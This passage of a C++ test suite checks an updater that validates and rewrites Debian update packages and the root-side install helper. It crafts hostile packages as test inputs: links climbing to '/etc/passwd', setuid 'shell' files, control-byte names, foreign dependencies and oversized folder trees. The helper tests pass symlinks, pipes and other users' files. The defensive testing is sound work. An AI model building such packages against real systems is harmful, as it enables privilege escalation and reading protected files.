		for (auto i = 0; i != fit + 64; ++i) {
			const auto full = name + QByteArray::number(i) + '\0';
			entry = Header("././@LongLink", 'L', full.size())
				+ Padded(full)
				+ Header("cut", '0', 0, 0644);
			stream += entry;
		}
		stream += End();
		auto listing = DataListing(kId);
		const auto read = blocksRead(listing, stream);
		EXPECT_GT(read, 0);
		EXPECT_LE(read, (fit + 1) * int(entry.size() / 512));
		EXPECT_EQ(listing.finish(), Failure::NamesTooLarge);
	}
}

TEST(UpdatePackageTest, ControlFileFields) {
	const auto expected = ExpectedHere();
	const auto head = QByteArray("Package: " + kId.toUtf8() + "\nVersion: 1.9.1\n"
		"Architecture: all\n");
	struct Case {
		const char *name;
		QByteArray text;
		std::optional<Failure> expected;
	};
	const auto cases = std::vector<Case>{
		{ "plain", head + "Description: Label design\n more text\n .\n", Failure::None },
		{ "field names in any case", head + "pre-depends: curl\n", Failure::ForeignRelation },
		{ "relation on a continuation line", head + "Depends: pkexec,\n curl\n",
			Failure::ForeignRelation },
		{ "a field twice", head + "version: 1.9.1\n", Failure::NotDebian },
		{ "empty dependency", head + "Depends: pkexec, , pkexec\n", Failure::NotDebian },
		{ "second paragraph", head + "\nPre-Depends: curl\n", std::nullopt },
		{ "comment line", head + "#Pre-Depends: curl\n", std::nullopt },
		{ "continuation first", " Package: x\n" + head, std::nullopt },
		{ "no colon", head + "Depends\n", std::nullopt },
		{ "empty", "\n\n", std::nullopt },
	};
	for (const auto &c : cases) {
		SCOPED_TRACE(c.name);
		const auto fields = ParseControl(c.text);
		ASSERT_EQ(fields.has_value(), c.expected.has_value());
		if (fields) {
			EXPECT_EQ(CheckControl(*fields, expected, "amd64"), *c.expected);
		}
	}
}

// The root side of the install script, run as the test's user: it copies
// the package, compares the digest and stops before apt when they differ.
TEST(UpdatePackageTest, InstallScriptRefusesBytesThatWereNotChecked) {
	auto dir = QTemporaryDir();
	const auto package = dir.filePath("update.deb");
	{
		auto file = QFile(package);
		ASSERT_TRUE(file.open(QIODevice::WriteOnly));
		file.write("checked bytes");
	}
	const auto other = QCryptographicHash::hash(
		"other bytes",
		QCryptographicHash::Sha256).toHex();
	const auto run = [&](const QStringList &arguments) {
		auto process = QProcess();
		process.start("/bin/sh", QStringList{ KORVID_TEST_INSTALL_HELPER } + arguments);
		EXPECT_TRUE(process.waitForFinished(-1));
		return std::make_pair(
			process.exitCode(),
			QString::fromUtf8(process.readAllStandardError()));
	};
	const auto [code, error] = run({ "--verified-install", package, QString::fromLatin1(other) });
	EXPECT_EQ(code, 3);
	EXPECT_TRUE(error.contains("differs from the one that was checked")) << error.toStdString();

	for (const auto &arguments : std::vector<QStringList>{
			{ package },
			{ "update.deb", QString::fromLatin1(other) },
			{ package, "not-a-digest" },
			{ package, QString::fromLatin1(other.left(63)) },
			{ "--verified-install", package, "ABC" },
		}) {
		SCOPED_TRACE(arguments.join(' ').toStdString());
		EXPECT_EQ(run(arguments).first, 2);
	}
}

// Root takes the package only as a regular file of the calling user's,
// opened without following a link or waiting on a pipe: not a link (to a
// file only root may read, say), not a pipe, not a file of another user.
TEST(UpdatePackageTest, InstallScriptTakesOnlyTheCallersOwnFile) {
	auto dir = QTemporaryDir();
	const auto package = WriteFile(dir, "update.deb", "checked bytes");
	const auto secret = WriteFile(dir, "secret.deb", "checked bytes");
	ASSERT_EQ(::chmod(QFile::encodeName(secret).constData(), 0600), 0);
	const auto link = dir.filePath("link.deb");
	ASSERT_TRUE(QFile::link(secret, link));
	const auto fifo = dir.filePath("fifo.deb");
	ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0644), 0);
	// A writer holds the pipe with the bytes in it: a reader would not
	// wait on opening it.
	const auto writer = ::open(QFile::encodeName(fifo).constData(), O_RDWR | O_NONBLOCK);
	ASSERT_GE(writer, 0);
	ASSERT_EQ(::write(writer, "checked bytes", 13), 13);
	const auto folder = dir.filePath("folder.deb");
	ASSERT_TRUE(QDir().mkpath(folder));
	const auto me = QString::number(::getuid());
	const auto other = QString::number(::getuid() == 65534 ? 65533 : 65534);

	struct Case {
		QString path;
		QString uid;
		QString says;
	};
	const auto cases = std::vector<Case>{
		{ package, me, {} },
		{ link, me, link + " is a link, not the package" },
		{ fifo, me, fifo + " is not a regular file" },
		{ folder, me, folder + " is not a regular file" },
		{ package, other, package + " is not owned by the calling user" },
	};
	for (const auto &c : cases) {
		SCOPED_TRACE(c.path.toStdString() + " for " + c.uid.toStdString());
		const auto copy = dir.filePath("copy");
		QFile::remove(copy);
		// The copy alone, as root runs it.
		auto process = QProcess();
		process.start("/bin/sh", { "-c",
			"eval \"$(sed -n -e '/^fail() {/,/^}/p' -e '/^copy_package() {/,/^}/p' \"$1\")\"\n"
			"copy_package \"$2\" \"$3\" \"$4\" 1000",
			"sh", KORVID_TEST_INSTALL_HELPER, c.path, copy, c.uid });
		ASSERT_TRUE(process.waitForFinished(-1));
		const auto error = QString::fromUtf8(process.readAllStandardError());
		if (c.says.isEmpty()) {
			EXPECT_EQ(process.exitCode(), 0) << error.toStdString();
			EXPECT_EQ(ReadAll(copy), "checked bytes");
			continue;
		}
		EXPECT_EQ(process.exitCode(), 3);
		EXPECT_TRUE(error.contains(c.says)) << error.toStdString();
		EXPECT_FALSE(QFileInfo::exists(copy));

		// The whole root side says the same, before it looks at the
		// digest (one that matches nothing: nothing goes on to apt).
		if (c.path == fifo) {
			continue;
		}
		auto environment = QProcessEnvironment::systemEnvironment();
		environment.insert("PKEXEC_UID", c.uid);
		auto whole = QProcess();
		whole.setProcessEnvironment(environment);
		whole.start("/bin/sh", {
			KORVID_TEST_INSTALL_HELPER,
			"--verified-install",
			c.path,
			QString(64, 'a') });
		ASSERT_TRUE(whole.waitForFinished(-1));
		EXPECT_EQ(whole.exitCode(), 3);
		const auto said = QString::fromUtf8(whole.readAllStandardError());
		EXPECT_TRUE(said.contains(c.says)) << said.toStdString();
	}
	// Past the bound.
	auto process = QProcess();
	process.start("/bin/sh", { "-c",
		"eval \"$(sed -n -e '/^fail() {/,/^}/p' -e '/^copy_package() {/,/^}/p' \"$1\")\"\n"
		"copy_package \"$2\" \"$3\" \"$4\" 12",
		"sh", KORVID_TEST_INSTALL_HELPER, package, dir.filePath("cut"), me });
	ASSERT_TRUE(process.waitForFinished(-1));
	EXPECT_EQ(process.exitCode(), 3);
	EXPECT_TRUE(process.readAllStandardError().contains("the package is too large"));
	::close(writer);
}

// A tool's lines of output.
[[nodiscard]] QByteArrayList Lines(const QString &program, const QStringList &arguments) {
	const auto [ok, output] = Output(program, arguments);
	EXPECT_TRUE(ok) << program.toStdString() << ' ' << arguments.join(' ').toStdString();
	auto result = output.split('\n');
	result.removeAll(QByteArray());
	return result;
}

// "mode owner path[ -> target]" of every member of a tar listing in
// tar's verbose form (dpkg-deb --contents prints the same).
[[nodiscard]] std::set<QByteArray> Members(const QByteArrayList &lines) {
	static const auto line = QRegularExpression(
		"^(\\S+) (\\S+) +\\d+ \\S+ \\S+ (.*)$");
	auto result = std::set<QByteArray>();
	for (const auto &text : lines) {
		const auto match = line.match(QString::fromUtf8(text));
		EXPECT_TRUE(match.hasMatch()) << text.toStdString();
		result.insert((match.captured(1) + ' ' + match.captured(2) + ' '
			+ match.captured(3)).toUtf8());
	}
	return result;
}

// What the package the program wrote must hold for the check's listing:
// its root and every folder on the way, root's; folders and executables
// 0755, other files 0644, links as listed.
[[nodiscard]] std::set<QByteArray> ListedMembers(const std::vector<ListedEntry> &entries) {
	auto result = std::set<QByteArray>{ "drwxr-xr-x root/root ./" };
	for (const auto &entry : entries) {
		for (auto slash = entry.path.indexOf('/'); slash > 0; slash = entry.path.indexOf('/', slash + 1)) {
			result.insert("drwxr-xr-x root/root ./" + entry.path.left(slash) + '/');
		}
		switch (entry.kind) {
		case ListedEntry::Kind::Folder:
			result.insert("drwxr-xr-x root/root ./" + entry.path + '/');
			break;
		case ListedEntry::Kind::File:
			result.insert((entry.executable ? "-rwxr-xr-x" : "-rw-r--r--")
				+ QByteArray(" root/root ./") + entry.path);
			break;
		case ListedEntry::Kind::Link:
			result.insert("lrwxrwxrwx root/root ./" + entry.path + " -> " + entry.link);
			break;
		}
	}
	return result;
}

// The package at `path`, written by the check from `original`: dpkg and
// apt read of it exactly what the check listed of the original, with the
// program's own control file and postinst.
void ExpectWrittenAsChecked(
		const QString &original,
		const QString &path,
		const QByteArray &digest,
		const Rebuilt &rebuilt,
		std::vector<QString> &absent) {
	EXPECT_EQ(digest, QCryptographicHash::hash(
		ReadAll(path),
		QCryptographicHash::Sha256).toHex());

	// The members: every path of the original, nothing else, in the
	// modes the program gives them.
	const auto [listedOk, listedNames] = Output("sh", { "-c",
		"dpkg-deb --fsys-tarfile \"$1\" | tar --list --quoting-style=literal",
		"sh", original });
	EXPECT_TRUE(listedOk);
	auto originalPaths = std::set<QByteArray>();
	for (const auto &name : listedNames.split('\n')) {
		if (const auto path = NormalPath(name); path && !path->isEmpty()) {
			originalPaths.insert(*path);
		}
	}
	// With the program's own copies of what root runs, which the written
	// package always carries.
	const auto copies = ProgramCopyPaths(kId);
	for (const auto &path : copies) {
		originalPaths.insert(path);
	}
	auto checkedPaths = std::set<QByteArray>();
	for (const auto &entry : rebuilt.entries) {
		checkedPaths.insert(entry.path);
	}
	EXPECT_EQ(checkedPaths, originalPaths) << "the check's listing";
	EXPECT_EQ(Members(Lines("dpkg-deb", { "--contents", path })),
		ListedMembers(rebuilt.entries)) << "dpkg-deb --contents";
	for (const auto &line : Lines("sh", { "-c",
			"dpkg-deb --fsys-tarfile \"$1\" | tar -tv --numeric-owner",
			"sh", path })) {
		EXPECT_TRUE(line.contains(" 0/0 ")) << line.toStdString();
	}

	// The control archive: the program's control file, md5sums and
	// postinst, root's, in their modes.
	const auto id = kId.toUtf8();
	EXPECT_EQ(Members(Lines("sh", { "-c",
			"dpkg-deb --ctrl-tarfile \"$1\" | tar -tv --numeric-owner",
			"sh", path })),
		(std::set<QByteArray>{
			"drwxr-xr-x 0/0 ./",
			"-rw-r--r-- 0/0 ./control",
			"-rw-r--r-- 0/0 ./md5sums",
			"-rwxr-xr-x 0/0 ./postinst",
		})) << "dpkg-deb --ctrl-tarfile";
	EXPECT_EQ(Output("dpkg-deb", { "--info", path, "postinst" }).second, OwnPostinst());
	EXPECT_EQ(ParseSums(Output("dpkg-deb", { "--info", path, "md5sums" }).second),
		std::optional(rebuilt.sums));
	auto originalSums = ParseSums(Output("dpkg-deb", { "--info", original, "md5sums" }).second)
		.value_or(std::map<QByteArray, QByteArray>());
	auto checkedSums = rebuilt.sums;
	for (const auto &path : copies) {
		originalSums.erase(path);
		checkedSums.erase(path);
	}
	EXPECT_EQ(originalSums, checkedSums) << "the original's sums";
	const auto written = FieldMap(rebuilt.control);
	EXPECT_EQ(FieldMap(Output("dpkg-deb", { "--field", path }).second), written)
		<< "dpkg-deb --field";
	auto names = std::set<QByteArray>();
	for (const auto &[name, value] : written) {
		names.insert(name);
	}
	names.erase("depends");
	EXPECT_EQ(names, (std::set<QByteArray>{
		"architecture",
		"description",
		"installed-size",
		"maintainer",
		"package",
		"version" }));
	// apt's reading and plan.
	ExpectReadersAgree(path, absent);
}

// A package of the two archives as given.
[[nodiscard]] QString HandDeb(
		const QTemporaryDir &dir,
		const QByteArray &control,
		const QByteArray &data) {
	static auto counter = 0;
	return WriteFile(dir, QString("made%1.deb").arg(++counter), ArFile({
		{ "debian-binary", "2.0\n" },
		{ "control.tar", control },
		{ "data.tar", data } }));
}

TEST(UpdatePackageTest, TheInstalledPackageIsTheOneTheProgramWrote) {
	using Kind = Member::Kind;
	auto dir = QTemporaryDir();
	const auto id = kId.toUtf8();
	const auto files = "./opt/apps/" + id + "/files/";
	const auto program = files + "korvid";
	const auto root = Header("./", '5', 0, 0755);
	const auto folders = Header("./opt/", '5', 0, 0755)
		+ Header("./opt/apps/", '5', 0, 0755)
		+ Header("./opt/apps/" + id + "/", '5', 0, 0755)
		+ Header(files, '5', 0, 0755);
	const auto control = "Package: " + id + "\nVersion: 1.9.1\nArchitecture: all\n"
		"Maintainer: Korvid <support@korvid.example>\nDescription: Label design\n";
	const auto sums = QCryptographicHash::hash("program", QCryptographicHash::Md5).toHex()
		+ "  " + program.mid(2) + '\n';
	const auto data = root + folders + TarFile(program, "program", 0755) + End();
	const auto members = TarFile("./control", control) + TarFile("./md5sums", sums);
	const auto postinst = [&](int mode) {
		return TarFile("./postinst", OwnPostinst(), mode);
	};
	const auto owned = [](QByteArray header) {
		header = Patched(header, 108, "0001750");
		header = Patched(header, 116, "0001750");
		return Patched(header, 265, QByteArray("user\0", 5));
	};
	const auto userPostinst = owned(Header("./postinst", '0', OwnPostinst().size(), 0755))
		+ Padded(OwnPostinst());
	const auto inside = [](const QString &name) { return kFiles + '/' + name; };
	const auto withData = [&](const QByteArray &more, const QByteArray &moreSums = {}) {
		return HandDeb(
			dir,
			root + TarFile("./control", control)
				+ TarFile("./md5sums", sums + moreSums) + postinst(0755) + End(),
			root + folders + TarFile(program, "program", 0755) + more + End());
	};
	const auto md5 = [](const QByteArray &name, const QByteArray &content) {
		return QCryptographicHash::hash(content, QCryptographicHash::Md5).toHex()
			+ "  " + name.mid(2) + '\n';
	};

	struct Case {
		const char *name;
		QString path;
		Failure expected;
		// Lines dpkg-deb --contents shows of the written package.
		std::vector<QByteArray> shown;
		QByteArray depends;
	};
	const auto cases = std::vector<Case>{
		{ "dpkg-deb's own", MakePackage(dir, {}), Failure::None },
		{ "modes the program's package never has", MakePackage(dir, {
			.members = {
				{ .path = "opt", .kind = Kind::Folder, .mode = 0700 },
				{ .path = "opt/apps", .kind = Kind::Folder, .mode = 0700 },
				{ .path = inside("private"), .mode = 0600 },
				{ .path = inside("group"), .mode = 0664 },
				{ .path = inside("owner-runs"), .mode = 0744 },
				{ .path = inside("link"), .kind = Kind::Link, .target = ".//korvid" },
			},
		}), Failure::None, {
			"drwxr-xr-x root/root ./opt/",
			"drwxr-xr-x root/root ./opt/apps/",
			"-rw-r--r-- root/root ./" + inside("private").toUtf8(),
			"-rw-r--r-- root/root ./" + inside("group").toUtf8(),
			"-rwxr-xr-x root/root ./" + inside("owner-runs").toUtf8(),
			"lrwxrwxrwx root/root ./" + inside("link").toUtf8() + " -> korvid",
		} },
		{ "versioned and alternative dependencies", MakePackage(dir, {
			.fields = "Depends: pkexec (>=0.105),\n pkexec|pkexec\n",
			.description = "Label design\n Prints labels.\n .\n On small printers.\n",
		}), Failure::None, {}, "pkexec (>= 0.105), pkexec | pkexec" },
		{ "a group-writable postinst", HandDeb(dir, root + members + postinst(0775) + End(),
			data), Failure::None, {} },
		{ "a postinst writable by all", HandDeb(dir, root + members + postinst(0777) + End(),
			data), Failure::WritableByAll },
		{ "a postinst of uid 1000", HandDeb(dir, root + members + userPostinst + End(),
			data), Failure::ForeignOwner },
		{ "a control archive writable by all", HandDeb(dir,
			Header("./", '5', 0, 0777) + members + postinst(0755) + End(), data),
			Failure::WritableByAll },
		{ "a control archive of uid 1000", HandDeb(dir,
			owned(Header("./", '5', 0, 0755)) + members + postinst(0755) + End(), data),
			Failure::ForeignOwner },
		{ "a setuid control member", HandDeb(dir, root + members + postinst(04755) + End(),
			data), Failure::SetIdBit },
		{ "a setuid file", withData(TarFile(files + "x", "x", 04755), md5(files + "x", "x")),
			Failure::SetIdBit },
		{ "a setgid folder", withData(Header(files + "d/", '5', 0, 02755)),
			Failure::SetIdBit },
		{ "a dependency of another architecture", MakePackage(dir, {
			.fields = "Depends: pkexec:i386\n" }), Failure::ForeignRelation },
		// Each refusal names its own fault.
		{ "a folder name holding a newline", withData(Header(files + "a\nb/", '5', 0, 0755)),
			Failure::MalformedName },
		{ "a link name holding a newline", withData(
			Header(files + "l\n", '2', 0, 0777, "korvid")), Failure::MalformedName },
		{ "a file name holding a control byte", withData(TarFile(files + "x\x01", "x")),
			Failure::MalformedName },
		{ "a name of ./ twice", withData(TarFile("./" + files + "x", "x"), md5(files + "x", "x")),
			Failure::MalformedName },
		{ "a name of /./ in the program's folder", withData(
			TarFile(files + "./x", "x"), md5(files + "x", "x")), Failure::MalformedName },
		{ "a link target holding a newline", withData(
			Header(files + "l", '2', 0, 0777, "korvid\n")), Failure::ForeignLink },
		{ "a link climbing and staying inside", withData(
			Header(files + "l", '2', 0, 0777, "../files/korvid")), Failure::ClimbingLink },
		{ "a link climbing out", withData(
			Header(files + "l", '2', 0, 0777, "../../../../etc/passwd")), Failure::ForeignLink },
		{ "a control member over its bound", HandDeb(dir, root + TarFile("./control", control)
			+ TarFile("./md5sums", sums + QByteArray(int(kMaxControlMemberBytes), '\n'))
			+ postinst(0755) + End(), data), Failure::ControlMemberTooLarge },
		{ "a zero byte in the description", HandDeb(dir, root
			+ TarFile("./control", control.chopped(1) + QByteArray("\0 of labels\n", 12))
			+ TarFile("./md5sums", sums) + postinst(0755) + End(), data),
			Failure::ControlFieldByte },
		{ "a control byte in the maintainer", HandDeb(dir, root
			+ TarFile("./control", QByteArray(control).replace("Korvid <", "Korvid\x1b <"))
			+ TarFile("./md5sums", sums) + postinst(0755) + End(), data),
			Failure::ControlFieldByte },
		{ "a file below a link", withData(
			Header(files + "l", '2', 0, 0777, "/opt/apps/" + id + "/files/d")
				+ TarFile(files + "l/x", "x"), md5(files + "l/x", "x")),
			Failure::BelowFileOrLink },
		{ "a link over a folder listed below it before", withData(
			Header(files + "d/e/", '5', 0, 0755)
				+ Header(files + "d", '2', 0, 0777, "korvid")),
			Failure::KindConflict },
	};
	auto absent = std::vector<QString>();
	for (const auto &c : cases) {
		SCOPED_TRACE(c.name);
		const auto original = c.path + ".original";
		ASSERT_TRUE(QFile::copy(c.path, original));
		auto digest = QByteArray();
		auto rebuilt = Rebuilt();
		const auto got = CheckPackage(c.path, ExpectedHere(), &digest, &rebuilt);
		EXPECT_EQ(got, c.expected) << FailureText(got).toStdString();
		if (got != c.expected) {
			continue;
		} else if (got != Failure::None) {
			EXPECT_EQ(ReadAll(c.path), ReadAll(original));
			continue;
		}
		ExpectWrittenAsChecked(original, c.path, digest, rebuilt, absent);
		const auto shown = Members(Lines("dpkg-deb", { "--contents", c.path }));
		for (const auto &line : c.shown) {
			EXPECT_TRUE(shown.count(line)) << line.toStdString();
		}
		const auto fields = FieldMap(Output("dpkg-deb", { "--field", c.path }).second);
		const auto depends = fields.find("depends");
		EXPECT_EQ((depends != fields.end()) ? depends->second : QByteArray(), c.depends);
	}
	if (!absent.empty()) {
		GTEST_SKIP() << "not installed: apt-cache or apt-get";
	}
}

// The program's own package as CPack makes it, checked and written again:
// the same files, the same fields, what apt would install of it.
TEST(UpdatePackageTest, TheProgramsOwnPackageIsWrittenAsChecked) {
	auto dir = QTemporaryDir();
	auto timer = QElapsedTimer();
	timer.start();
	const auto [made, log] = Output(KORVID_TEST_CPACK, {
		"-G", "DEB",
		"--config", KORVID_TEST_CPACK_CONFIG,
		"-B", dir.path() });
	ASSERT_TRUE(made) << log.toStdString();
	const auto packed = timer.restart();
	const auto debs = QDir(dir.path()).entryList({ "*.deb" }, QDir::Files);
	ASSERT_EQ(debs.size(), 1) << debs.join(' ').toStdString();
	const auto path = dir.filePath(debs.front());
	const auto original = path + ".original";
	ASSERT_TRUE(QFile::copy(path, original));

	const auto before = FieldMap(Output("dpkg-deb", { "--field", original }).second);
	// As on a machine where this package is installed: its dependencies
	// are the ones an update may name.
	auto expected = ExpectedFor(QString::fromUtf8(KORVID_RUNNING_VERSION));
	expected.dependencies = RelationNames(before.at("depends")).value_or(QStringList());
	auto digest = QByteArray();
	auto rebuilt = Rebuilt();
	timer.restart();
	const auto got = CheckPackage(path, expected, &digest, &rebuilt);
	const auto checked = timer.elapsed();
	ASSERT_EQ(got, Failure::None) << FailureText(got).toStdString();
	RecordProperty("cpack_ms", int(packed));
	RecordProperty("check_and_write_ms", int(checked));
	RecordProperty("package_bytes", QString::number(QFileInfo(original).size()).toStdString());
	std::cout << "cpack " << packed << " ms, check and write " << checked
		<< " ms, " << QFileInfo(original).size() << " bytes\n";

	auto absent = std::vector<QString>();
	ExpectWrittenAsChecked(original, path, digest, rebuilt, absent);
	const auto after = FieldMap(Output("dpkg-deb", { "--field", path }).second);
	for (const auto name : {
			"package",
			"version",
			"architecture",
			"maintainer",
			"depends",
			"description" }) {
		EXPECT_EQ(after.count(name) ? after.at(name) : QByteArray(),
			before.count(name) ? before.at(name) : QByteArray()) << name;
	}
	EXPECT_EQ(rebuilt.entries.size(), Lines("dpkg-deb", { "--contents", original }).size());
	if (!absent.empty()) {
		GTEST_SKIP() << "not installed: apt-cache or apt-get";
	}
}


// A member of a hand-made data archive: its header, a GNU long name
// before it when the name does not fit.
[[nodiscard]] QByteArray Named(
		const QByteArray &name,
		char type,
		const QByteArray &content = QByteArray(),
		int mode = 0644) {
	auto result = QByteArray();
	if (name.size() > 99) {
		result += LongName('L', name);
	}
	result += Header(name.left(99), type, content.size(), mode);
	if (!content.isEmpty()) {
		result += Padded(content);
	}
	return result;
}

// A package of the program's folders, its program and `more`, its
// archives compressed as dpkg-deb would, the md5sums of the program and
// of `moreSums`.
[[nodiscard]] QString CraftedDeb(
		const QTemporaryDir &dir,
		const QByteArray &more,
		const QByteArray &moreSums = QByteArray()) {
	static auto counter = 0;
	const auto id = kId.toUtf8();
	const auto files = "./opt/apps/" + id + "/files/";
	const auto program = files + "korvid";
	const auto control = "Package: " + id + "\nVersion: 1.9.1\nArchitecture: all\n"
		"Maintainer: Korvid <support@korvid.example>\nDescription: Label design\n";
	const auto sums = QCryptographicHash::hash("program", QCryptographicHash::Md5).toHex()
		+ "  " + program.mid(2) + '\n' + moreSums;
	const auto root = Header("./", '5', 0, 0755);
	const auto controlTar = root + TarFile("./control", control)
		+ TarFile("./md5sums", sums) + TarFile("./postinst", OwnPostinst(), 0755) + End();
	const auto dataTar = root
		+ Header("./opt/", '5', 0, 0755)
		+ Header("./opt/apps/", '5', 0, 0755)
		+ Header("./opt/apps/" + id + "/", '5', 0, 0755)
		+ Header(files, '5', 0, 0755)
		+ TarFile(program, "program", 0755)
		+ more
		+ End();
	const auto name = QString("crafted%1").arg(++counter);
	const auto compress = [&](const QString &file, const QByteArray &bytes) {
		const auto path = WriteFile(dir, file, bytes);
		auto process = QProcess();
		process.start("xz", { "-k", "-1", path });
		EXPECT_TRUE(process.waitForFinished(-1));
		EXPECT_EQ(process.exitCode(), 0);
		return ReadAll(path + ".xz");
	};
	return WriteFile(dir, name + ".deb", ArFile({
		{ "debian-binary", "2.0\n" },
		{ "control.tar.xz", compress(name + "-control.tar", controlTar) },
		{ "data.tar.xz", compress(name + "-data.tar", dataTar) } }));
}

[[nodiscard]] QByteArray FilesPath() {
	return "./opt/apps/" + kId.toUtf8() + "/files/";
}

// `members` folders at the end of one chain of one-letter folders, of
// `depth` in all: implied, as a hand-made archive may leave them.
[[nodiscard]] QByteArray DeepChains(int members, int depth) {
	auto chain = FilesPath();
	for (auto i = 0; i != depth; ++i) {
		chain += "a/";
	}
	auto result = QByteArray();
	for (auto i = 0; i != members; ++i) {
		result += Named(chain + QByteArray::number(i) + '/', '5', {}, 0755);
	}
	return result;
}

// Empty files at the end of one chain of folders of `depth` parts of
// `part` bytes, none listed, each with its md5sums line.
[[nodiscard]] std::pair<QByteArray, QByteArray> DeepFiles(int count, int depth, int part = 1) {
	auto chain = FilesPath();
	for (auto i = 0; i != depth; ++i) {
		chain += QByteArray(part, 'a') + '/';
	}
	auto data = QByteArray();
	auto sums = QByteArray();
	for (auto i = 0; i != count; ++i) {
		const auto name = chain + 'f' + QByteArray::number(i);
		data += Named(name, '0');
		sums += "d41d8cd98f00b204e9800998ecf8427e  " + name.mid(2) + '\n';
	}
	return { data, sums };
}

// Empty files, each with its md5sums line.
[[nodiscard]] std::pair<QByteArray, QByteArray> ManyFiles(int count) {
	auto data = QByteArray();
	auto sums = QByteArray();
	for (auto i = 0; i != count; ++i) {
		const auto name = FilesPath() + 'f' + QByteArray::number(i);
		data += Header(name, '0', 0, 0644);
		sums += "d41d8cd98f00b204e9800998ecf8427e  " + name.mid(2) + '\n';
	}
	return { data, sums };
}

[[nodiscard]] QByteArray ManyFolders(int count) {
	auto data = QByteArray();
	for (auto i = 0; i != count; ++i) {
		data += Header(FilesPath() + 'd' + QByteArray::number(i) + '/', '5', 0, 0755);
	}
	return data;
}

[[nodiscard]] QStringList LeftBeside(const QString &folder) {
	return QDir(folder).entryList(
		{ ".check-*" },
		QDir::AllEntries | QDir::Hidden | QDir::System);
}

// Crafted trees: deep chains of folders, many members, names that are not
// UTF-8, names dpkg cannot unpack. Each is refused or written in time
// linear in its listing, and no check folder stays beside the package.
TEST(UpdatePackageTest, CraftedTreesAreCheckedInLinearTime) {
	auto dir = QTemporaryDir();
	const auto files = FilesPath();
	const auto md5 = [](const QByteArray &name, const QByteArray &content) {
		return QCryptographicHash::hash(content, QCryptographicHash::Md5).toHex()
			+ "  " + name.mid(2) + '\n';
	};
	// Parts of `part` bytes up to `length` bytes of path in all.
	const auto longPath = [&](int length, int part) {
		auto result = files;
		// The "./" is not counted.
		while (length - (result.size() - 2) > part) {
			result += QByteArray(part, 'p') + '/';
		}
		const auto rest = length - (result.size() - 2);
		EXPECT_GT(rest, 0);
		return result + QByteArray(rest, 'q');
	};
	const auto many = ManyFiles(9990);
	const auto foreign = QByteArray("\xff\xfe-\xc3(", 5);
	struct Case {
		const char *name;
		std::function<QString()> make;
		Failure expected;
	};
	const auto cases = std::vector<Case>{
		{ "530 folders at the end of a 1,985-deep chain", [&] {
			return CraftedDeb(dir, DeepChains(530, 1985));
		}, Failure::TooManyFolders },
		{ "50 folders at the end of a 1,985-deep chain", [&] {
			return CraftedDeb(dir, DeepChains(50, 1985));
		}, Failure::TooManyFolders },
		{ "4 folders at the end of a 240-deep chain", [&] {
			return CraftedDeb(dir, DeepChains(4, 240));
		}, Failure::None },
		{ "1,500 files at the end of a 240-deep chain", [&] {
			const auto [data, sums] = DeepFiles(1500, 240);
			return CraftedDeb(dir, data, sums);
		}, Failure::None },
		{ "2,000 long names at the end of a 20-deep chain", [&] {
			// Refused before their sums are compared.
			return CraftedDeb(dir, DeepFiles(2000, 20, 200).first);
		}, Failure::NamesTooLarge },
		{ "9,990 files", [&] {
			return CraftedDeb(dir, many.first, many.second);
		}, Failure::None },
		{ "100,000 files", [&] {
			// Refused before their sums are compared.
			return CraftedDeb(dir, ManyFiles(100000).first);
		}, Failure::TooManyEntries },
		{ "100,000 folders", [&] {
			return CraftedDeb(dir, ManyFolders(100000));
		}, Failure::TooManyFolders },
		{ "names that are not UTF-8", [&] {
			return CraftedDeb(dir,
				Header(files + foreign + '/', '5', 0, 0755)
					+ TarFile(files + foreign + '/' + foreign, "x"),
				md5(files + foreign + '/' + foreign, "x"));
		}, Failure::None },
		{ "names that are not UTF-8 before a refused member", [&] {
			return CraftedDeb(dir,
				Header(files + foreign + '/', '5', 0, 0755)
					+ TarFile(files + foreign + '/' + foreign, "x")
					+ TarFile(files + "shell", "s", 04755),
				md5(files + foreign + '/' + foreign, "x") + md5(files + "shell", "s"));
		}, Failure::SetIdBit },
		{ "a name part of 256 bytes", [&] {
			return CraftedDeb(dir, Named(files + QByteArray(256, 'n') + '/', '5', {}, 0755));
		}, Failure::NameTooLong },
		{ "a name part of 247 bytes, which dpkg cannot unpack", [&] {
			return CraftedDeb(dir, Named(files + QByteArray(247, 'n'), '0', "x"),
				md5(files + QByteArray(247, 'n'), "x"));
		}, Failure::NameTooLong },
		{ "a path of 4,086 bytes", [&] {
			const auto path = longPath(kMaxPathBytes + 1, 200);
			return CraftedDeb(dir, Named(path, '0', "x"), md5(path, "x"));
		}, Failure::NameTooLong },
		{ "a link of 4,086 bytes", [&] {
			const auto target = "/opt/apps/" + kId.toUtf8() + "/files/"
				+ QByteArray(kMaxPathBytes + 1 - 17 - kId.toUtf8().size(), 't');
			auto link = LongName('K', target) + Header(files + "link", '2', 0, 0777);
			return CraftedDeb(dir, link);
		}, Failure::NameTooLong },
		{ "a name part of 246 bytes in a path of 4,085 bytes", [&] {
			const auto path = longPath(kMaxPathBytes, kMaxNamePartBytes);
			return CraftedDeb(dir, Named(path, '0', "x"), md5(path, "x"));
		}, Failure::None },
	};
	for (const auto &c : cases) {
		SCOPED_TRACE(c.name);
		auto folder = QTemporaryDir();
		const auto path = folder.filePath("update.deb");
		ASSERT_TRUE(QFile::rename(c.make(), path));
		const auto size = QFileInfo(path).size();
		// The peak resident size starts again from here.
		{
			auto refs = QFile("/proc/self/clear_refs");
			if (refs.open(QIODevice::WriteOnly)) {
				refs.write("5");
			}
		}
		const auto before = StatusKiB("VmRSS:");
		auto timer = QElapsedTimer();
		timer.start();
		auto rebuilt = Rebuilt();
		const auto got = CheckPackage(path, ExpectedHere(), nullptr, &rebuilt);
		const auto elapsed = timer.elapsed();
		const auto peak = StatusKiB("VmHWM:");
		std::cout << c.name << ": " << size << " bytes, " << elapsed << " ms, "
			<< (peak - before) << " KiB over the peak before, "
			<< FailureText(got).toStdString() << '\n';
		EXPECT_EQ(got, c.expected) << FailureText(got).toStdString();
		if (test::PeakMemoryShowsBounds() && before > 0 && peak > 0) {
			EXPECT_LT(peak - before, 64 * 1024) << "KiB";
		}
		EXPECT_EQ(LeftBeside(folder.path()), QStringList());
		if (got != Failure::None) {
			continue;
		}
		// The written package holds the members as listed.
		auto listed = std::set<QByteArray>();
		for (const auto &line : Lines("sh", { "-c",
				"dpkg-deb --fsys-tarfile \"$1\" | tar --list --quoting-style=literal",
				"sh", path })) {
			if (const auto normal = NormalPath(line); normal && !normal->isEmpty()) {
				listed.insert(*normal);
			}
		}
		for (const auto &entry : rebuilt.entries) {
